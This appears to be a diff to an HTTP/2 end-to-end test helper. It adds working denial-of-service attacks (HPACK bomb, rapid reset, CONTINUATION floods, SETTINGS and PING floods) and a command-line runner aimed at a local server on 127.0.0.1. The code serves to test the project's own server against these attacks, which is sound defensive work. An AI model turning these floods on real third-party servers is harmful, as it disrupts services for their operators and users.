@@ -12,6 +12,11 @@ Frames come from hyperframe and header blocks from hpack (python3-h2's
 own pieces), except the hostile blocks that a well-behaved encoder will not
 write, which are spelled out here byte by byte. Every read is bounded: a
 silent server fails the test, it never hangs it.
+
+The attacks the tests send can be sent by hand too, to a server of
+./scripts/run (its authority is trusted by default):
+
+    /usr/bin/python3 tests/e2e/h2peer.py 8443 rapid-reset
 """
 import select
 import socket
@@ -125,6 +130,17 @@ class CH2Peer:
     def header_block(self, path, method="GET", extra=()):
         fields = [(":method", method), (":scheme", "https"), (":authority", "localhost"), (":path", path)]
         return self.encoder.encode(fields + list(extra))
+
+    def send_block(self, stream_id, block, end_stream=True) -> int:
+        """A header block in a HEADERS frame and as many CONTINUATIONs as it
+        needs; returns how many frames that took."""
+        chunks = [block[i:i + MAX_FRAME] for i in range(0, len(block), MAX_FRAME)] or [b""]
+        frames = [HeadersFrame(stream_id, chunks[0])] + [ContinuationFrame(stream_id, c) for c in chunks[1:]]
+        if end_stream:
+            frames[0].flags.add("END_STREAM")
+        frames[-1].flags.add("END_HEADERS")
+        self.send(*frames)
+        return len(frames)
 
     def request(self, stream_id, path, method="GET", end_stream=True, extra=()):
         frame = HeadersFrame(stream_id, self.header_block(path, method, extra))
@@ -270,6 +286,62 @@ class CH2Peer:
         raise AssertionError(f"stream {stream_id} did not end")
 
 
+# ------------------------------------------------------------ attacks
+#
+# Each takes a peer whose handshake is done and sends until it has sent
+# `count` of its frames or the server stops taking them.
+
+def hpack_bomb(p, count, path="/?hpack-bomb"):
+    """One 4000-byte entry in the dynamic table, then `count` one-byte
+    references to it: a short block that decodes to count x 4 KB."""
+    block = bytes(p.header_block(path)) + literal_indexed(b"x-bomb", b"b" * 4000) + indexed(62) * count
+    p.send_block(1, block)
+
+
+def rapid_reset(p, count):
+    for start in range(0, count, 100):
+        frames = []
+        for i in range(start, start + 100):
+            stream = 2 * i + 1
+            frames += [p.request(stream, "/?rapid-reset"), RstStreamFrame(stream, error_code=0x8)]
+        if not p.send(*frames):
+            return
+        p.drain(quiet=0, bound=0.01)
+
+
+def continuation_with_headers(p, count):
+    # Every CONTINUATION adds more headers, the block never ends.
+    p.send(HeadersFrame(1, p.header_block("/?continuation")))
+    filler = literal(b"x-filler", b"f" * 255) * 50
+    for _ in range(count):
+        if not p.send(ContinuationFrame(1, filler)):
+            return
+
+
+def continuation_empty(p, count):
+    # Empty CONTINUATIONs cost the server no memory, only the time to read them.
+    p.send(HeadersFrame(1, p.header_block("/?continuation")))
+    for _ in range(0, count, 1000):
+        if not p.send(*(ContinuationFrame(1, b"") for _ in range(1000))):
+            return
+
+
+def settings_flood(p, count):
+    # Each SETTINGS asks for an ACK; the peer never reads them.
+    frame = SettingsFrame(0, settings={SettingsFrame.MAX_CONCURRENT_STREAMS: 100}).serialize()
+    for _ in range(0, count, 1000):
+        if not p.send(frame * 1000):
+            return
+
+
+def ping_flood(p, count):
+    frame = PingFrame(0, b"12345678").serialize()
+    for _ in range(0, count, 1000):
+        if not p.send(frame * 1000):
+            return
+
+
+
 def get(port, cafile, path="/", bound=10.0):
     """One ordinary GET on a connection of its own: (status, body)."""
     with CH2Peer(port, cafile, timeout=bound) as peer:
@@ -278,3 +350,57 @@ def get(port, cafile, path="/", bound=10.0):
         peer.send(peer.request(1, path))
         status, _, body = peer.response(1)
         return status, body
+
+
+ATTACKS = {
+    # name: (what it sends, how many frames by default, whether it reads what the server sends)
+    "rapid-reset": (rapid_reset, 20000, True),
+    "continuation": (continuation_with_headers, 5000, True),
+    "continuation-empty": (continuation_empty, 200000, True),
+    "settings-flood": (settings_flood, 500000, False),
+    "ping-flood": (ping_flood, 500000, False),
+    "hpack-bomb": (hpack_bomb, 60000, True),
+}
+
+
+def main():
+    import argparse
+    import pathlib
+    default_ca = pathlib.Path(__file__).resolve().parents[2] / ".local" / "tls" / "ca.pem"
+    parser = argparse.ArgumentParser(description="Sends one HTTP/2 attack to a server on 127.0.0.1 over TLS "
+                                     "(ALPN h2) and tells how the server answered.")
+    parser.add_argument("port", type=int, help="the https port on 127.0.0.1 (./scripts/run: 8443)")
+    parser.add_argument("attack", choices=sorted(ATTACKS) + ["get"])
+    parser.add_argument("--count", type=int, help="frames (or references, for the bomb) to send")
+    parser.add_argument("--cafile", default=str(default_ca), help=f"the authority to trust (default {default_ca})")
+    args = parser.parse_args()
+    started = time.monotonic()
+    if args.attack == "get":
+        status, body = get(args.port, args.cafile)
+        print(f"GET / over h2: {status}, {len(body)} bytes")
+        return
+    send, count, reads = ATTACKS[args.attack]
+    with CH2Peer(args.port, args.cafile, window_updates=False, receive_buffer=None if reads else 4096,
+                 timeout=20) as peer:
+        print(f"ALPN: {peer.protocol}; server SETTINGS: {peer.handshake()}")
+        send(peer, args.count or count)
+        stream = peer.stream(1)
+        deadline = time.monotonic() + 60
+        while not (peer.closed or peer.goaway or stream.ended or stream.reset is not None) and \
+                time.monotonic() < deadline:
+            peer._frames(0.5)
+        if peer.closed:
+            answer = "closed the connection"
+        elif peer.goaway:
+            answer = "sent GOAWAY"
+        else:
+            answer = "kept the connection"
+        if stream.reset is not None or stream.headers:
+            answer += (f"; stream 1 reset with {error_name(stream.reset)}" if stream.reset is not None
+                       else f"; stream 1 answered {stream.headers[0].get(':status')}")
+        print(f"{args.attack}: the server {answer} (GOAWAY {peer.goaway_text()}) after"
+              f" {time.monotonic() - started:.1f} s")
+
+
+if __name__ == "__main__":
+    main()
